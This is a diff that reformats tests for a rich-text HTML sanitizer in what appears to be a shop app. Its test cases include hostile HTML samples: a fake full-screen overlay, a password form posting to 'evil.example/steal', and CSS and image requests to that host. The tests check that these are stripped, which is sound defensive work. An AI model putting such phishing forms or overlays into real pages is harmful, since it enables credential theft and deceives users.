@@ -18,7 +18,8 @@ describe('richText', () => {
   });
 
   it('keeps what a product description needs', () => {
-    const html = '<h2>规格</h2><ul><li>尺寸</li></ul><ol><li>一</li></ol><table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2">值</td></tr></tbody></table><p><strong>粗</strong><em>斜</em></p>';
+    const html =
+      '<h2>规格</h2><ul><li>尺寸</li></ul><ol><li>一</li></ol><table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2">值</td></tr></tbody></table><p><strong>粗</strong><em>斜</em></p>';
     const body = parse(richText(html));
     expect(['h2', 'ul li', 'ol li', 'table th', 'td[colspan="2"]', 'strong', 'em'].every((s) => body.querySelector(s))).toBe(true);
   });
@@ -34,22 +35,37 @@ describe('richText', () => {
   });
 
   it.each([
-    ['a full-screen overlay by style', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假页面</div>', /style="position|fixed/],
+    [
+      'a full-screen overlay by style',
+      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假页面</div>',
+      /style="position|fixed/,
+    ],
     ['a style sheet', '<style>body{display:none}</style><p>字</p>', /<style|display:none/],
     ['an outside address in CSS', '<p style="background:url(https://evil.example/t.png)">字</p>', /evil\.example/],
     ['a class of the app', '<div class="van-overlay">字</div>', /van-overlay/],
-    ['a password form to an outside host', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>', /<form|<input|<button|evil/],
+    [
+      'a password form to an outside host',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
+      /<form|<input|<button|evil/,
+    ],
   ])('drops %s', (_case, html, leftover) => {
     expect(richText(html)).not.toMatch(leftover);
   });
 
   it('drops pictures from other hosts and plain http, and keeps the fit over a merchant width', () => {
-    const body = parse(richText('<img src="https://evil.example/a.png"><img src="http://img.shop.example/b.png"><img style="width:2000px" src="/c.png">', OURS));
+    const body = parse(
+      richText(
+        '<img src="https://evil.example/a.png"><img src="http://img.shop.example/b.png"><img style="width:2000px" src="/c.png">',
+        OURS,
+      ),
+    );
     expect([...body.querySelectorAll('img')].map((i) => [i.getAttribute('src'), i.getAttribute('style')])).toEqual([['/c.png', FIT]]);
   });
 
   it('opens web links outside the app and tells them nothing', () => {
-    const a = parse(richText('<a href="https://brand.example/p" target="_self">官网</a><a href="/#/pages/my/index">站内</a>')).querySelectorAll('a');
+    const a = parse(
+      richText('<a href="https://brand.example/p" target="_self">官网</a><a href="/#/pages/my/index">站内</a>'),
+    ).querySelectorAll('a');
     expect([a[0].getAttribute('target'), a[0].getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer nofollow']);
     expect(a[1].getAttribute('href')).toBeNull();
   });
